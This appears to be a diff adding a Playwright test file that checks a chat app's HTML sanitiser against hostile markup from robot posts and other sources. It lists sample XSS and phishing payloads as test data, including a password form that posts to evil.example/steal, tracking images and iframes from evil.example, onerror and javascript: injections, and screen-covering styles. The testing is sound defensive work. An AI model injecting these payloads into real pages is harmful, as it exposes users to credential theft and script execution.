@@ -1,0 +1,119 @@
+// Outside markup in the browser: a robot's post (anyone in the group can post as the robot) and
+// every other piece of markup that reaches the page go through one strict allow-list: nothing
+// that restyles or covers the screen, asks for a password, fetches from elsewhere or runs.
+import type { Page } from '@playwright/test'
+import { test, expect, api, type Backend } from './fixtures'
+import { DEMO_PASSWORD } from '../server/seed'
+import { transformPassword } from '../src/utils/password'
+
+const ME = { id: 4, phone: '13800000004', telephone: '+8613800000004' }
+const GROUP = 1
+
+const HOSTILE: [string, string][] = [
+  ['a style element', '<style>body{display:none!important}</style>正文'],
+  ['a positioned style attribute', '<div style="position:fixed;inset:0;z-index:99999;background:#fff">请重新登录</div>'],
+  ['a form with a password field', '<form action="https://evil.example/steal" method="post"><input type="password" name="p"><button>登录</button></form>'],
+  ['an outside image', '<img src="https://evil.example/track.png" alt="">'],
+  ['an image as an SVG data URL', '<img src="data:image/svg+xml;base64,PHN2Zy8+">'],
+  ['an event handler', '<b onmouseover="window.__pwned=1">粗</b><img src="/static/img/emotionLocal/face00/01.png" onerror="window.__pwned=1">'],
+  ['a javascript: link', '<a href="javascript:window.__pwned=1">点我</a>'],
+  ['an SVG with a script', '<svg><script>window.__pwned=1</script><circle r="500"/></svg>'],
+  ['a frame', '<iframe src="https://evil.example/"></iframe>'],
+  ['a class of the app that covers the screen', '<div class="cu-modal show">覆盖</div>'],
+]
+
+/** What a piece of drawn markup may not hold; an empty list when it holds nothing of it. */
+async function faultsOf(page: Page, html: string): Promise<string[]> {
+  return page.evaluate((markup) => {
+    const box = document.createElement('div')
+    box.innerHTML = markup
+    // attached, as v-html puts it, so handlers and loads would have their chance
+    document.body.appendChild(box)
+    const base = (window as any).__app.restUrl as string
+    const faults: string[] = []
+    for (const el of Array.from(box.querySelectorAll('*'))) {
+      const tag = el.tagName.toLowerCase()
+      if (['style', 'script', 'form', 'input', 'button', 'textarea', 'select', 'svg', 'iframe', 'object', 'math', 'link', 'meta'].includes(tag)) faults.push(`<${tag}>`)
+      for (const a of Array.from(el.attributes)) {
+        if (a.name === 'style' || a.name.startsWith('on')) faults.push(`${tag}[${a.name}]`)
+      }
+      const cls = Array.from(el.classList).filter((c) => !['emoji-face', 'text-blue', 'padding-lr-sm', 'text-link'].includes(c))
+      if (cls.length) faults.push(`${tag}.${cls.join('.')}`)
+      if (tag === 'img') {
+        const src = el.getAttribute('src') ?? ''
+        if (!(src.startsWith('/') && !src.startsWith('//')) && !src.startsWith(base + '/file/') && !/^data:image\/(png|jpe?g|gif|webp|bmp);/.test(src)) faults.push(`img[src=${src}]`)
+      }
+      if (tag === 'a' && el.hasAttribute('href') && !/^https?:\/\//i.test(el.getAttribute('href') ?? '')) faults.push(`a[href=${el.getAttribute('href')}]`)
+    }
+    box.querySelectorAll('*').forEach((el) => el.dispatchEvent(new MouseEvent('mouseover', { bubbles: true })))
+    box.remove()
+    return faults
+  }, html)
+}
+
+async function signInPage(page: Page, appUrl: string): Promise<void> {
+  await page.goto(appUrl)
+  await page.getByTestId('login-phone').fill(ME.phone)
+  await page.getByTestId('login-password').fill(DEMO_PASSWORD)
+  await page.getByTestId('login-submit').tap()
+  await expect(page.locator('[data-route="pages/index/index"][data-top="true"]')).toBeVisible()
+}
+
+async function robotUuid(backend: Backend): Promise<string> {
+  const password = await transformPassword(DEMO_PASSWORD)
+  const login = await api(backend, 'POST', `/user/login?telephone=${encodeURIComponent(ME.telephone)}&password=${password}`)
+  const data = await api(backend, 'GET', '/account/data', { token: login.token })
+  const group = data.data.groupList.find((g: any) => g.id === GROUP)
+  return group.robotList[0].uuid
+}
+
+test.describe('outside markup', () => {
+  test('every builder that feeds the page draws hostile markup harmlessly and ordinary markup as before', async ({ page, backend, appUrl }) => {
+    await signInPage(page, appUrl)
+    await page.evaluate((rest) => ((window as any).__app.restUrl = rest), backend.restUrl)
+    const builders = await page.evaluate(() => Object.keys((window as any).__app.markupBuilders))
+    expect(builders.length).toBeGreaterThan(10)
+    for (const [name, payload] of HOSTILE) {
+      const drawn = await page.evaluate(
+        ([p]) => Object.entries((window as any).__app.markupBuilders as Record<string, (c: string) => string>).map(([b, f]) => [b, f(p)]),
+        [payload],
+      )
+      for (const [builder, html] of drawn) expect(await faultsOf(page, html), `${name} through ${builder}: ${html}`).toEqual([])
+    }
+    expect(await page.evaluate(() => (window as any).__pwned)).toBeUndefined()
+
+    // ordinary kinds: a text with an emoji, markdown and a web link; a notice with its highlight; a file picture
+    const ordinary = await page.evaluate((rest) => {
+      const b = (window as any).__app.markupBuilders
+      return {
+        text: b['chat text']('你好{微笑} **粗体** https://example.org/a'),
+        notice: b['chat notice']('张三邀请<span class="text-blue padding-lr-sm">李四</span>加入群聊'),
+        picture: b['version description'](`<p>新版本</p><img src="${rest}/file/chat-space/a.png">`),
+      }
+    }, backend.restUrl)
+    expect(ordinary.text).toMatch(/<img src="\/static\/img\/emotionLocal\/face00\/[^"]+" height="24px" class="emoji-face"/)
+    expect(ordinary.text).toContain('<strong>粗体</strong>')
+    expect(ordinary.text).toMatch(/<a href="https:\/\/example\.org\/a" target="_blank" rel="noopener noreferrer" class="text-link">/)
+    expect(ordinary.notice).toBe('张三邀请<span class="text-blue padding-lr-sm">李四</span>加入群聊')
+    expect(ordinary.picture).toBe(`<p>新版本</p><img src="${backend.restUrl}/file/chat-space/a.png">`)
+  })
+
+  test('a robot\'s hostile post shows as text in the group\'s history, and nothing covers the screen', async ({ page, backend, appUrl }) => {
+    const mark = 'm' + Date.now()
+    const uuid = await robotUuid(backend)
+    const content = `${mark}<style>body{display:none}</style><div style="position:fixed;inset:0;z-index:99999;background:red">cover</div><form><input type="password"></form><img src="https://evil.example/x.png">`
+    const sent = await api(backend, 'POST', '/robot/send', { body: { uuid, content } })
+    expect(sent.code, sent.message).toBe(200)
+
+    await signInPage(page, appUrl)
+    const route = 'pages/member/groupHis'
+    await page.evaluate((u) => (window as any).__app.nav.navigateTo({ url: u }), `/${route}?id=${GROUP}`)
+    const screen = page.locator(`[data-route="${route}"][data-top="true"]`)
+    const row = screen.getByTestId('history-row').filter({ hasText: mark })
+    await expect(row).toHaveCount(1)
+    const body = row.getByTestId('history-text')
+    await expect(body).toContainText('position:fixed')
+    await expect(body.locator('style, form, input, img, [style]')).toHaveCount(0)
+    expect(await body.evaluate((el) => Array.from(el.querySelectorAll('*')).some((e) => getComputedStyle(e).position === 'fixed'))).toBe(false)
+  })
+})
